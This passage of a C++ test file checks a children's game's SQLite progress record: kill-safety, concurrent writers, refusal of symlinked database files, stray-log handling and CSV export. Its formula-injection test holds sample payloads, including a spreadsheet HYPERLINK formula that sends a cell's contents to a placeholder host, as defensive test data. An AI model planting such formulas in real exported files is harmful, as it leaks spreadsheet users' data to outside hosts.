    EXPECT_EQ(SecondsOf(record.Games("Ben", "Alphabet", false)), all);
}

TEST_F(ProgressRecordTest, ACopyKilledAtAnyMomentLeavesTheRecordWholeWithEveryCommittedGame) {
    constexpr int Kills = 200;
    int recorded = 0;  // games in the file so far: the next copy goes on from there
    // The fixed seed repeats the same series of delays in every run, though what the copy is doing
    // when the kill arrives still depends on the machine.
    QRandomGenerator chance(17);
    for (int run = 0; run < Kills; ++run) {
        QProcess copy;
        copy.start(PROGRESS_CHILD_PATH, {path, "Kim", QString::number(recorded), "100000"});
        ASSERT_TRUE(copy.waitForStarted());
        // Between 5 and just under 60 milliseconds, so kills can fall during start-up as well as
        // between or within writes.
        usleep(chance.bounded(5000, 60000));
        kill(pid_t(copy.processId()), SIGKILL);
        ASSERT_TRUE(copy.waitForFinished());
        std::set<int> committed;
        for (const QByteArray& line : copy.readAllStandardOutput().split('\n'))
            if (!line.isEmpty()) committed.insert(line.toInt());
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen()) << "after kill " << run;
        ASSERT_FALSE(record.TakeMovedAside()) << "after kill " << run;
        const auto seconds = SecondsOf(record.Games("Kim", "Alphabet", false));
        // Every game the copy saw committed is there, and no game is there twice or half-written.
        std::vector<int> expected(seconds.size());
        std::iota(expected.begin(), expected.end(), 0);
        ASSERT_EQ(seconds, expected) << "after kill " << run;
        // The file is already known to hold exactly 0 to size - 1, so being below the size means
        // being present. With 40 games, 39 is there and 40 would be a lost one. The file may hold
        // more than was printed, because a kill can fall between a commit and its line of output.
        for (int s : committed) ASSERT_LT(s, int(seconds.size())) << "after kill " << run;
        recorded = int(seconds.size());
    }
    // Guards against a run in which every copy died before writing anything, when the checks above
    // would hold for empty lists.
    EXPECT_GT(recorded, 0);
}

TEST_F(ProgressRecordTest, TwoCopiesOpeningANewRecordAtOneMomentBothRecordEveryGame) {
    constexpr int Rounds = 30, Games = 3;
    int lost = 0;  // copies that could not record their games
    for (int round = 0; round < Rounds; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        QDir(dir.filePath("twindle")).removeRecursively();
        // Both copies are started first and open the record at the same moment.
        const QString at = QString::number(QDateTime::currentMSecsSinceEpoch() + 300);
        QProcess a, b;
        a.start(PROGRESS_CHILD_PATH, {path, "Ana", "0", QString::number(Games), at});
        b.start(PROGRESS_CHILD_PATH, {path, "Ben", "0", QString::number(Games), at});
        ASSERT_TRUE(a.waitForFinished(60000));
        ASSERT_TRUE(b.waitForFinished(60000));
        ProgressRecord record(path);
        for (const auto& [copy, player] : {std::pair{&a, "Ana"}, std::pair{&b, "Ben"}}) {
            const bool whole = copy->exitCode() == 0 && record.Games(player, "Alphabet", false).size() == size_t(Games);
            EXPECT_TRUE(whole) << "the games of " << player << " were not all recorded (exit " << copy->exitCode() << ")";
            lost += whole ? 0 : 1;
        }
    }
    EXPECT_EQ(lost, 0) << lost << " of " << 2 * Rounds << " copies lost their games";
}

// Where progress.sqlite or its log is a link, the record is not used at all: nothing is written,
// made or given other rights through it, and the player is told which file is in the way.
TEST_F(ProgressRecordTest, ALinkInPlaceOfTheRecordIsRefusedAndNothingIsWrittenThroughIt) {
    struct Case {
        const char* what;
        const char* linkName;    // the link, beside the record
        bool targetExists;
        bool targetIsDatabase;   // another program's SQLite database
    };
    const std::vector<Case> cases = {
        {"the record is a link to a text file of the player's", "progress.sqlite", true, false},
        {"the record is a link to another program's database", "progress.sqlite", true, true},
        {"the record is a link to a file that does not exist", "progress.sqlite", false, false},
        {"the record's log is a link to a text file", "progress.sqlite-wal", true, false},
        {"the record's shared memory is a link to a text file", "progress.sqlite-shm", true, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        QDir(dir.filePath("twindle")).removeRecursively();
        QDir(dir.filePath("elsewhere")).removeRecursively();
        ASSERT_TRUE(QDir().mkpath(dir.filePath("twindle")));
        ASSERT_TRUE(QDir().mkpath(dir.filePath("elsewhere")));
        const QString target = dir.filePath("elsewhere/notes");
        if (c.targetIsDatabase) {
            Sql(target, {"CREATE TABLE photos (name TEXT)", "INSERT INTO photos VALUES ('beach.jpg')"});
        } else if (c.targetExists) {  // a text file
            QFile f(target);
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write("bring the red boots\n");
        }
        if (c.targetExists) {
            ASSERT_EQ(chmod(QFile::encodeName(target).constData(), 0644), 0);
        }
        const QByteArray before = Contents(target);
        if (QString(c.linkName) != "progress.sqlite") {
            // The record itself is a file the game made before.
            ProgressRecord older(path);
            older.Record(Game(1));
            ASSERT_TRUE(older.WaitForWrites(Wait));
        }
        const QString link = dir.filePath(QStringLiteral("twindle/") + c.linkName);
        ASSERT_TRUE(QFile::link(target, link));
        LogCapture log("twindle.progress.info=true");
        {
            ProgressRecord record(path);
            EXPECT_FALSE(record.IsOpen());
            EXPECT_EQ(record.RefusedLink().value_or(QString()).toStdString(), link.toStdString());
            EXPECT_FALSE(record.TakeMovedAside());
            record.Record(Game(2));
            EXPECT_TRUE(record.Games("Player", "Alphabet", false).empty());
        }
        EXPECT_EQ(QFileInfo::exists(target), c.targetExists) << "the link's target was made";
        EXPECT_EQ(Contents(target), before);
        if (c.targetExists) {
            struct stat st {};
            ASSERT_EQ(stat(QFile::encodeName(target).constData(), &st), 0);
            EXPECT_EQ(st.st_mode & 0777, 0644u) << "the rights of the link's target were changed";
        }
        if (c.targetIsDatabase) {
            EXPECT_EQ(Sql(target, {"SELECT count(*) FROM sqlite_master WHERE name = 'games'"}).toInt(), 0);
            EXPECT_EQ(Sql(target, {"PRAGMA journal_mode"}).toString(), "delete");
        }
        EXPECT_TRUE(QFileInfo(link).isSymLink());
        EXPECT_FALSE(log.Lines("twindle.progress").empty());
    }
}

TEST_F(ProgressRecordTest, AFileTheGameDidNotMakeKeepsItsRights) {
    ASSERT_TRUE(QDir().mkpath(dir.filePath("twindle")));
    QFile(path).open(QIODevice::WriteOnly);
    ASSERT_EQ(chmod(QFile::encodeName(path).constData(), 0640), 0);
    {
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        record.Record(Game(1));
        ASSERT_TRUE(record.WaitForWrites(Wait));
    }
    struct stat st {};
    ASSERT_EQ(stat(QFile::encodeName(path).constData(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0640u);
    EXPECT_EQ(ProgressRecord(path).Games("Player", "Alphabet", false), std::vector{Game(1)});
}

TEST_F(ProgressRecordTest, ARecordInAFolderThatIsALinkIsUsedAsUsual) {
    // A parent who keeps the game's data on another disk links its folder in.
    ASSERT_TRUE(QDir().mkpath(dir.filePath("disk/twindle")));
    ASSERT_TRUE(QFile::link(dir.filePath("disk/twindle"), dir.filePath("twindle")));
    {
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        EXPECT_FALSE(record.RefusedLink());
        record.Record(Game(1));
        ASSERT_TRUE(record.WaitForWrites(Wait));
    }
    ProgressRecord record(path);
    EXPECT_FALSE(record.TakeMovedAside());
    EXPECT_EQ(record.Games("Player", "Alphabet", false), std::vector{Game(1)});
    EXPECT_TRUE(QFileInfo::exists(dir.filePath("disk/twindle/progress.sqlite")));
}

// A log left beside the record by another database would replace the record's games with its
// own: the pair is moved aside as a damaged record is, untouched, and a new record started.
TEST_F(ProgressRecordTest, ALogFromAnotherDatabaseIsNotAppliedToTheRecord) {
    struct Stray {
        const char* what;
        std::function<void(const QString& other)> make;  // writes another database with its log kept
    };
    const std::vector<Stray> strays = {
        {"the log of another child's record", [](const QString& other) {
             auto record = std::make_unique<ProgressRecord>(other);
             for (int n = 0; n < 45; ++n) record->Record(Game(n, "Noor"));
             ASSERT_TRUE(record->WaitForWrites(Wait));
             ASSERT_TRUE(QFile::copy(other + "-wal", other + ".kept-wal"));
         }},
        {"the log of another program's database", [](const QString& other) {
             QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("stray"));
             db.setDatabaseName(other);
             ASSERT_TRUE(db.open());
             QSqlQuery q(db);
             for (const char* sql : {"PRAGMA journal_mode=WAL", "CREATE TABLE photos (name TEXT)",
                                     "INSERT INTO photos VALUES ('beach.jpg')"})
                 ASSERT_TRUE(q.exec(sql)) << sql;
             ASSERT_TRUE(QFile::copy(other + "-wal", other + ".kept-wal"));
             q = QSqlQuery();
             db.close();
             db = QSqlDatabase();
             QSqlDatabase::removeDatabase(QStringLiteral("stray"));
         }},
    };
    for (const auto& stray : strays) {
        SCOPED_TRACE(stray.what);
        QDir(dir.filePath("twindle")).removeRecursively();
        QDir(dir.filePath("other")).removeRecursively();
        {
            ProgressRecord record(path);
            for (int n = 0; n < 30; ++n) record.Record(Game(n, "Maya"));
            ASSERT_TRUE(record.WaitForWrites(Wait));
        }
        ASSERT_FALSE(QFileInfo::exists(path + "-wal"));
        const QByteArray mayas = Contents(path);
        const QString other = dir.filePath("other/progress.sqlite");
        ASSERT_TRUE(QDir().mkpath(dir.filePath("other")));
        stray.make(other);
        ASSERT_TRUE(QFile::rename(other + ".kept-wal", path + "-wal"));
        const QByteArray strayLog = Contents(path + "-wal");
        ASSERT_FALSE(strayLog.isEmpty());
        LogCapture log("twindle.progress.info=true");
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        const auto aside = record.TakeMovedAside();
        ASSERT_TRUE(aside) << "the stray log was applied without a word";
        EXPECT_FALSE(record.TakeMovedAside()) << "the player is told once";
        EXPECT_EQ(Contents(*aside), mayas) << "the record kept aside is not Maya's as it was";
        EXPECT_EQ(Contents(*aside + "-wal"), strayLog);
        EXPECT_TRUE(record.Games("Noor", "Alphabet", false).empty());
        EXPECT_TRUE(record.Players().isEmpty());
        EXPECT_EQ(log.Lines("twindle.progress").size(), 1u);
        // What is kept aside is still Maya's record, for whoever puts it back without the log.
        QFile::remove(*aside + "-wal");
        QFile::remove(*aside + "-shm");
        EXPECT_EQ(Sql(*aside, {"SELECT count(*) FROM games WHERE player = 'Maya'"}).toInt(), 30);
    }
}

TEST(ProgressCsv, TheTableIsWrittenForASpreadsheetByteForByte) {
    GameRecord plain = Game(0, "Ana", "alphabet");
    plain.level = 1;
    plain.strategy = 1;
    plain.pairs = 6;
    plain.tilesTurned = 14;
    plain.seconds = 52;
    GameRecord scored = Game(1, "Łucja \"Lu\", 李", "Our farm\nanimals");
    scored.ownSet = true;
    scored.level = 3;
    scored.strategy = 2;
    scored.scored = true;
    scored.pairs = 10;
    scored.tilesTurned = 31;
    scored.seconds = 95;
    scored.score = 412;
    scored.verdict = "Great job!";
    scored.computerStrength = 2;
    const QByteArray expected =
        "\xEF\xBB\xBF"
        "Ended,Player,Image set,Own set,Level,Strategy,Scored,Pairs,Tiles turned,Seconds,Score,Verdict,Computer\r\n"
        "2026-03-02 15:31:00,\"\xC5\x81ucja \"\"Lu\"\", \xE6\x9D\x8E\",\"Our farm\nanimals\",Yes,Three,Type Match,Yes,10,31,95,412,Great job!,Medium\r\n"
        "2026-03-02 15:30:00,Ana,Alphabet,No,One,Direct Match,No,6,14,52,,,\r\n";
    EXPECT_EQ(ProgressRecord::ToCsv({scored, plain}), expected);
    EXPECT_EQ(ProgressRecord::ToCsv({}), expected.left(expected.indexOf("\r\n") + 2));
}

// A name or a set's name that a spreadsheet would run as a formula is written as text, an apostrophe
// before it, whatever the rest of the cell; the numbers the game writes stay numbers, a negative
// score too, and the table in the window shows every name as it is.
TEST(ProgressCsv, ANameThatBeginsLikeAFormulaIsWrittenAsText) {
    struct Cell {
        const char* What;
        QString Name;
        QByteArray Written;   // the player's cell, and the set's cell, as the file holds them
    };
    const std::vector<Cell> cells{
        {"a link that sends the next cell away", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&B2,\"Math\")"),
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"Math\"\")\""},
        {"a sum", QStringLiteral("+1+2"), "'+1+2"},
        {"a subtraction", QStringLiteral("-2+3"), "'-2+3"},
        {"a name that looks like a negative number", QStringLiteral("-5"), "'-5"},
        {"a function by at", QStringLiteral("@SUM(A1:A9)"), "'@SUM(A1:A9)"},
        {"a tab first", QStringLiteral("\t=1+1"), "'\t=1+1"},
        {"a carriage return first", QStringLiteral("\r=1+1"), "\"'\r=1+1\""},
        {"an equals sign inside a name", QStringLiteral("Ana=Bo"), "Ana=Bo"},
        {"a hyphenated name", QStringLiteral("Anne-Marie"), "Anne-Marie"},
        {"an apostrophe first already", QStringLiteral("'Tis"), "'Tis"},
    };
    for (const Cell& c : cells) {
        SCOPED_TRACE(c.What);
        GameRecord g = Game(0, c.Name, c.Name);
        g.pairs = 6;
        g.tilesTurned = 14;
        g.seconds = 52;
        g.scored = true;
        g.score = -5;
        g.verdict = "Keep trying";
        const QByteArray csv = ProgressRecord::ToCsv({g});
        const QByteArray row = csv.mid(csv.indexOf("\r\n") + 2);
        EXPECT_EQ(row.toStdString(),
                  ("2026-03-02 15:30:00," + c.Written + "," + c.Written + ",No,One,Direct Match,Yes,6,14,52,-5,Keep trying,\r\n")
                      .toStdString());
        EXPECT_EQ(ProgressRecord::CsvFields(g).value(1), c.Name) << "the table does not show the name as it is";
        EXPECT_EQ(ProgressRecord::CsvFields(g).value(2), c.Name);
    }
}

} // namespace

// The program has its own main because Qt needs an application object for its SQL driver plugins,
// and it must exist before the tests run.
int main(int argc, char** argv) {
    ::testing::InitGoogleTest(&argc, argv);
    // The spreadsheet's times are the player's local ones; the tests read them in UTC.
    qputenv("TZ", "UTC");
    // Makes the C library take up the new zone before anything converts to local time. Start was
    // built earlier, during static initialisation, but names UTC itself and is not affected.
    tzset();
    QCoreApplication app(argc, argv);
    return RUN_ALL_TESTS();
}
